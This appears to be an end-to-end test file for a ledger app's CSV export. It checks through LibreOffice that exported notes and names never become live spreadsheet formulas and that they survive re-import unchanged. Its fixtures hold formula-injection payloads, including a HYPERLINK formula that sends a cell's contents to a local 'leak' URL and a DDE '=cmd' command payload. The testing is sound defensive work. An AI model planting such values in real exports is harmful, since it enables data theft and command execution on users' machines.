// The CSV export of notes and names that a spreadsheet would take for formulas: opened with LibreOffice, told to
// evaluate formulas as Excel does, it holds none; and the same file imported back into the app gives the texts
// as they were.
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, readdirSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { read } from '@e965/xlsx';
import { afterAll, describe, expect, it } from 'vitest';
import { createDefaultLedger } from '../src/ledger/model';
import type { LedgerState, Transaction } from '../src/ledger/types';
import { tx } from '../src/testing/entries';
import { readStoredLedger, setUpApp, waitUntilReady, writeStoredLedger } from './fixture';

const app = setUpApp();
const files = mkdtempSync(join(tmpdir(), 'tovrin-csv-'));
afterAll(() => rmSync(files, { recursive: true, force: true }));

const NOTES = [
  '=HYPERLINK("http://127.0.0.1:9/?leak="&G2,"点我")',
  '+86 138 0000 0000',
  '-5 退款',
  '@SUM(A1:A9)',
  "'=1+1",
  '午饭=12',
];

function craftedLedger(): LedgerState {
  const ledger = createDefaultLedger();
  ledger.categories.push({ id: 'cat-formula', name: '=1+1', type: 'expense', icon: 'tag', color: '#D97B4F' });
  ledger.accounts.push({ id: 'acc-formula', name: "=cmd|'calc'!A0", icon: 'tag', color: '#4B9A8A' });
  ledger.accounts.push({ id: 'acc-at', name: '@钱包', icon: 'tag', color: '#4B9A8A' });
  ledger.transactions = NOTES.map((note, i): Transaction =>
    tx(`tx_${i}`, `2024-05-0${i + 1}`, 10 + i, {
      note,
      categoryId: i % 2 === 0 ? 'cat-formula' : 'cat-food',
      accountId: i % 2 === 0 ? 'acc-formula' : 'acc-at',
      createdAt: `2024-05-0${i + 1}T01:00:00.000Z`,
    }),
  );
  // A note that starts with a tab: a spreadsheet would start a formula after it too.
  ledger.transactions.push(tx('tx_tab', '2024-05-09', 3, { note: '\t=1+1' }));
  return ledger;
}

/** Opens the CSV in LibreOffice Calc with formulas evaluated and saves it as a workbook; gives its bytes. */
function throughCalc(csv: string): Buffer {
  const out = mkdtempSync(join(files, 'calc-'));
  execFileSync(
    'soffice',
    [
      // A profile of its own, so that runs beside this one do not share (and lock) one.
      `-env:UserInstallation=${pathToFileURL(join(out, 'profile')).href}`,
      '--headless',
      // Comma, double quote, UTF-8, from line 1; token 13 turns on "evaluate formulas", as a spreadsheet does.
      '--infilter=CSV:44,34,76,1,,0,false,false,false,false,false,false,true',
      '--convert-to',
      'xlsx',
      '--outdir',
      out,
      csv,
    ],
    { stdio: 'pipe', timeout: 60_000 },
  );
  const book = readdirSync(out).find((name) => name.endsWith('.xlsx'));
  if (!book) throw new Error('LibreOffice wrote no workbook');
  return readFileSync(join(out, book));
}

describe('the CSV export in a spreadsheet', () => {
  it('holds no formula, and imported back gives the notes and names as they were', async () => {
    const { page } = await app.open('#/');
    await waitUntilReady(page);
    await writeStoredLedger(page, craftedLedger());
    await page.evaluate(() => (location.hash = '#/settings'));
    await page.reload();
    await waitUntilReady(page);
    const started = page.waitForEvent('download');
    await page.getByRole('button', { name: /导出全部账单/ }).click();
    const download = await started;
    const csv = join(files, download.suggestedFilename());
    await download.saveAs(csv);

    const book = read(throughCalc(csv), { cellFormula: true });
    const sheet = book.Sheets[book.SheetNames[0] as string]!;
    const cells = Object.entries(sheet).filter(([address]) => !address.startsWith('!'));
    expect(cells.filter(([, cell]) => (cell as { f?: string }).f !== undefined)).toEqual([]);
    // Every text is there, shown as text behind its apostrophe.
    const texts = cells.map(([, cell]) => String((cell as { v: unknown }).v));
    for (const note of NOTES.slice(0, 4)) expect(texts).toContain(`'${note}`);

    // The same file, imported into a fresh ledger.
    const { page: again } = await app.open('#/import');
    await waitUntilReady(again);
    const chooser = again.waitForEvent('filechooser');
    await again.evaluate(() => new Promise((done) => requestAnimationFrame(done)));
    await again.getByRole('button', { name: '选择账单文件' }).click();
    await (await chooser).setFiles(csv);
    await again.getByRole('button', { name: '导入 7 笔' }).click();
    await again.getByText(/^已导入 7 笔账单/).waitFor();
    await expect
      .poll(async () => ((await readStoredLedger(again)) as LedgerState | undefined)?.transactions.length)
      .toBe(7);
    const stored = (await readStoredLedger(again)) as LedgerState;
    const notes = stored.transactions.map((entry) => entry.note);
    for (const note of NOTES) expect(notes).toContain(note);
    const nameOf = (id: string | null | undefined) =>
      [...stored.categories, ...stored.accounts].find((item) => item.id === id)?.name;
    expect(new Set(stored.transactions.map((entry) => nameOf(entry.categoryId)))).toEqual(
      new Set(['=1+1', '餐饮']),
    );
    expect(new Set(stored.transactions.map((entry) => nameOf(entry.accountId)))).toEqual(
      new Set(["=cmd|'calc'!A0", '@钱包', '微信']),
    );
    expect(stored.transactions.map((entry) => entry.amount).sort((a, b) => a - b)).toEqual([
      3, 10, 11, 12, 13, 14, 15,
    ]);
  });
});
